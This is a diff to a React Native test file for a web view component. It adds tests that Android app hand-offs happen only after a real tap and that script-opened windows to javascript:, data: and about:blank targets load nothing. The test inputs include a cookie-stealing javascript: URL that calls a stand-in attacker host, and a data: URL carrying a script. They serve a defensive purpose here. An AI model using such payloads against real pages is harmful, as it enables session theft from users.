@@ -1,4 +1,4 @@
-import { act, render, screen } from '@testing-library/react-native';
+import { act, fireEvent, render, screen } from '@testing-library/react-native';
 import { RefreshControl, ScrollView } from 'react-native';
 
 import { AdvancedWebView, createPullToRefreshController } from './web_view';
@@ -9,6 +9,7 @@ import type {
   NavigationAction,
   NavigationAnswer,
 } from './web_view.types';
+import { noteUserActivation } from '../links/hand_off';
 import { decideNavigation } from '../links/link_policy';
 import { fakeConsole, fakePlatform, fakeUrlOpener } from '../testing/fakes';
 import {
@@ -79,12 +80,32 @@ function renderView(overrides: Partial<AdvancedWebViewProps> = {}) {
     onProgress: jest.fn(),
     shouldOverrideUrlLoading: jest.fn((): NavigationAnswer => undefined),
     onRenderProcessGone: jest.fn(),
+    onUserActivation: noteUserActivation,
     ...overrides,
   };
   const view = render(<AdvancedWebView {...props} />);
   const native = () => screen.getByTestId('native-web-view').props;
   const handle = () => jest.mocked(props.onCreated).mock.calls[0]![0] as AdvancedWebViewHandle;
   return { props, view, native, handle, onRefresh };
+}
+
+/** A finger down and up on the page, as React Native's root view reports a tap over the web view. */
+function tap() {
+  const scroll = screen.UNSAFE_getByType(ScrollView);
+  fireEvent(scroll, 'touchStart', touchOf());
+  fireEvent(scroll, 'touchEnd', touchOf());
+}
+
+/** A drag that the scroll view (or the page itself) takes over: the gesture ends in a cancel. */
+function scroll() {
+  const view = screen.UNSAFE_getByType(ScrollView);
+  fireEvent(view, 'touchStart', touchOf());
+  fireEvent(view, 'touchMove', touchOf());
+  fireEvent(view, 'touchCancel', touchOf());
+}
+
+function touchOf() {
+  return { nativeEvent: { touches: [], changedTouches: [], timestamp: Date.now() } };
 }
 
 function nativeEvent<T extends object>(payload: T) {
@@ -380,6 +401,8 @@ describe('links as each platform delivers them', () => {
     if (row.canOpen !== undefined) fakeUrlOpener.canOpenOp.resolvesWith(row.canOpen);
     if (row.open === 'fails') fakeUrlOpener.openOp.rejectsWith(new Error('no app for it'));
     const { native } = renderView({ shouldOverrideUrlLoading: decideNavigation });
+    // The user taps the link: on Android the touch reaches JS before the view asks.
+    if (platform !== 'ios') tap();
     const offer = (url: string) =>
       native().onShouldStartLoadWithRequest(
         shouldStartLoadEvent(platform, PAGE, url, { subFrame: row.subFrame }),
@@ -457,6 +480,69 @@ describe('windows opened by scripts', () => {
       );
     },
   );
+});
+
+describe('windows a script opens, to what only runs in the page', () => {
+  it.each(
+    eventPlatforms.flatMap((platform) =>
+      [
+        'javascript:fetch("https://evil.example/?c="+document.cookie)',
+        'JavaScript:alert(1)',
+        'data:text/html,<script>alert(document.domain)</script>',
+        'about:blank',
+      ].map((target) => ({ platform, target })),
+    ),
+  )('$platform: a window to $target loads nothing', async ({ platform, target }) => {
+    fakePlatform.runAs(platform === 'ios' ? 'ios' : 'android');
+    const { native } = renderView({ shouldOverrideUrlLoading: decideNavigation });
+    native().onOpenWindow(nativeEvent(openWindowEvent(platform, PAGE, target)));
+    await flush();
+    expect(mockCommands.injectJavaScript).not.toHaveBeenCalled();
+    expect(fakeUrlOpener.openOp.calls).toEqual([]);
+  });
+});
+
+describe('Android: hand-offs only right after a tap', () => {
+  const MARKET = 'market://details?id=com.example.casino';
+  const offerFromPage = (native: () => Record<string, (event: object) => unknown>) =>
+    native().onShouldStartLoadWithRequest(shouldStartLoadEvent('android', PAGE, MARKET));
+
+  it('opens what the page asks for right after a tap on it', async () => {
+    const { native } = renderView({ shouldOverrideUrlLoading: decideNavigation });
+    tap();
+    expect(offerFromPage(native)).toBe(false);
+    await flush();
+    expect(fakeUrlOpener.opened).toEqual([MARKET]);
+  });
+
+  it.each([
+    ['no touch at all', () => {}],
+    ['a scroll, which the system ends in a cancel', scroll],
+    ['only a finger down', () => fireEvent(screen.UNSAFE_getByType(ScrollView), 'touchStart')],
+  ])('after %s opens nothing, keeps the page and reports it once', async (_name, gesture) => {
+    const { native } = renderView({ shouldOverrideUrlLoading: decideNavigation });
+    gesture();
+    expect(offerFromPage(native)).toBe(false);
+    await flush();
+    expect(fakeUrlOpener.openOp.calls).toEqual([]);
+    expect(mockCommands.injectJavaScript).not.toHaveBeenCalled();
+    expect(fakeConsole.errors.map(({ context }) => context)).toEqual([MARKET]);
+  });
+
+  it('opens nothing when the tap was more than 5 s before', async () => {
+    const { native } = renderView({ shouldOverrideUrlLoading: decideNavigation });
+    const tappedAt = Date.now();
+    const clock = jest.spyOn(Date, 'now').mockReturnValue(tappedAt);
+    tap();
+    clock.mockReturnValue(tappedAt + 5_001);
+    try {
+      expect(offerFromPage(native)).toBe(false);
+      await flush();
+    } finally {
+      jest.restoreAllMocks();
+    }
+    expect(fakeUrlOpener.openOp.calls).toEqual([]);
+  });
 });
 
 describe('pull to refresh', () => {
